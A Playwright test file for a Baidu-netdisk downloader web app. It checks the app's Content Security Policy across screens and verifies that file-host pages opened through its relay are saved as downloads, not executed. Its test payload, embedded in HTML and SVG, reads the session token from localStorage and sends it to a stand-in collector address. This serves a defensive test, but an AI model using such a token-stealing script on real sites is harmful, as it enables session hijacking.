import type { Page } from '@playwright/test';

import { formPoster, linkFor } from '../service/testing';
import { startAria2 } from '../test/aria2';
import { expect, test } from './fixtures';
import { storeDemoSession } from './session';

const SHARE = { url: 'https://pan.baidu.com/s/1LzDemo_share-01', code: 'lz26' };
const button = (page: Page, name: string) => page.getByRole('button', { name, exact: true });

/** Every violation of a policy the page reports, and Chromium's own console lines about one. */
async function watchPolicy(page: Page): Promise<string[]> {
  const violations: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy|csp-violation/.test(message.text()))
      violations.push(message.text());
  });
  await page.addInitScript(() =>
    document.addEventListener('securitypolicyviolation', (event) =>
      console.warn(`csp-violation ${event.violatedDirective} ${event.blockedURI}`),
    ),
  );
  return violations;
}

// What a host's page would do on the app's origin: say so, and send the session elsewhere.
const COLLECTOR = 'http://127.0.0.1:9';
const SCRIPT =
  'console.log("host script ran");' +
  `fetch("${COLLECTOR}/stolen?" + encodeURIComponent(localStorage.getItem("lanzhou.token")))`;
const HOST_PAGES = [
  {
    type: 'text/html',
    body: `<!doctype html><script>${SCRIPT}</script><img src="${COLLECTOR}/img">`,
  },
  {
    type: 'image/svg+xml',
    body:
      `<svg xmlns="http://www.w3.org/2000/svg"><script>${SCRIPT}</script>` +
      `<image href="${COLLECTOR}/img" width="9" height="9"/></svg>`,
  },
];

for (const hostPage of HOST_PAGES) {
  test.describe(`a file host answering ${hostPage.type}, opened through the relay`, () => {
    test.use({ foreignFileHost: hostPage });

    test('is saved as a file, and nothing of it runs on the app’s origin', async ({
      page,
      service,
    }) => {
      const seen: string[] = [];
      page.on('console', (message) => seen.push(message.text()));
      page.on('request', (request) => seen.push(request.url()));
      await storeDemoSession(page, service.url);
      await page.goto('/');
      await expect(page.getByRole('tab', { name: '首页' })).toBeVisible();

      // Anyone may have a link issued to their own account and send it to a signed-in user.
      const poster = formPoster(service.url);
      const login = await poster.post('/api.php?m=user_login&act=login', {
        username: 'demo',
        password: 'lanzhou-demo',
      });
      const session = { token: login.body.token as string, username: 'demo' };
      const link = (await linkFor(poster, session, '/欢迎使用.txt')).body.directlink as string;
      expect(link.startsWith(service.url)).toBe(false);

      const saved = page.waitForEvent('download', { timeout: 5_000 }).then(
        () => true,
        () => false,
      );
      await page.goto(`/relay?url=${encodeURIComponent(link)}`).catch(() => undefined);
      const wasSaved = await saved;
      await page.waitForTimeout(500);
      const ran = seen.filter(
        (text) => text.includes('host script ran') || text.startsWith(COLLECTOR),
      );
      expect(ran).toEqual([]);
      expect(wasSaved).toBe(true);
    });
  });
}

test('the app runs under its policy on every screen without a violation', async ({
  page,
  context,
  service,
}) => {
  const aria2 = await startAria2();
  try {
    await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: service.url });
    const violations = await watchPolicy(page);
    await storeDemoSession(page, service.url);
    const response = await page.goto('/');
    expect(response?.headers()['content-security-policy']).toMatch(
      /script-src 'self'[^;]* 'sha256-[^']+' 'sha256-[^']+'(;|$)/,
    );

    for (const tab of ['下载', '秒传', '用户', '首页'])
      await page.getByRole('tab', { name: tab }).click();

    // A share page, and a download: the transfer worker, SQLite's worker and its wasm.
    await page.getByLabel('百度网盘链接').fill(SHARE.url);
    await page.getByLabel('提取码(无则留空)').fill(SHARE.code);
    await button(page, '解析').click();
    await page.getByRole('checkbox', { name: '欢迎使用.txt', exact: true }).click();
    await button(page, '下载选中项').click();
    await expect(page.getByText('已加入下载队列')).toBeHidden();
    await button(page, '返回首页').click();
    await page.getByRole('tab', { name: '下载' }).click();
    await button(page, '欢迎使用.txt 下载完成').click();
    // The digest worker and its wasm, from the notice's action (the row has a button so named).
    await page.getByText('更多', { exact: true }).click();
    await button(page, '复制秒传').click();
    await expect(page.getByText('已复制秒传链接')).toBeVisible();
    await page.keyboard.press('Escape');

    await page.getByRole('tab', { name: '用户' }).click();
    await button(page, '关于').click();
    await expect(page.getByText('V1.0.0(1)')).toBeVisible();
    await button(page, '返回上一页').click();

    // The aria2 page talks to aria2 on an origin of its own.
    await button(page, 'aria2 远程下载').click();
    await page.getByRole('textbox', { name: 'RPC 地址' }).fill(aria2.url);
    await page.getByRole('textbox', { name: 'RPC 密钥' }).fill(aria2.secret);
    await button(page, '测试连接').click();
    await expect(page.getByTestId('aria2-test-result')).toHaveText(/^连接成功: aria2 \d/);
    await button(page, '返回上一页').click();

    // After a reload the still copy is drawn, from the page's inline scripts.
    await page.reload();
    await expect(page.getByRole('tab', { name: '首页' })).toBeVisible();
    expect(violations).toEqual([]);
  } finally {
    await aria2.stop();
  }
});
